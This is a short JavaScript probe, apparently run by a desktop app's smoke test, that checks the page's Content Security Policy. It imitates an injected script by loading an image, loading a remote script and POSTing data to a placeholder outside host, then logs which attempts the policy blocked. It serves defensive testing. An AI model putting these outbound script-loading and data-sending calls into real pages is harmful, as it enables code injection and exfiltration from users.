// Run inside the desktop page by the smoke test (through veltrano-desktop-testhost): tries to
// reach @OUTSIDE@, a counted local server, in the ways a script that found its way into the
// page would, and logs what the page's policy let through.
(() => {
  const outside = "@OUTSIDE@";
  const violations = new Set();
  document.addEventListener("securitypolicyviolation", (e) => violations.add(e.effectiveDirective));
  const settle = (element) =>
    new Promise((resolve) => {
      element.onload = () => resolve("loaded");
      element.onerror = () => resolve("refused");
      setTimeout(() => resolve("no-answer"), 3000);
    });
  const run = async () => {
    const img = document.createElement("img");
    img.src = outside + "/pixel.png";
    const imgDone = settle(img);
    document.body.appendChild(img);
    const script = document.createElement("script");
    script.src = outside + "/code.js";
    const scriptDone = settle(script);
    document.head.appendChild(script);
    let fetched = "sent";
    try {
      await fetch(outside + "/data", { method: "POST", body: "x", mode: "no-cors" });
    } catch {
      fetched = "refused";
    }
    const results = `img=${await imgDone} script=${await scriptDone} fetch=${fetched}`;
    await new Promise((resolve) => setTimeout(resolve, 500));
    console.log(`[csp-probe] done: ${results} violations=${[...violations].sort().join(",")}`);
  };
  run();
})();
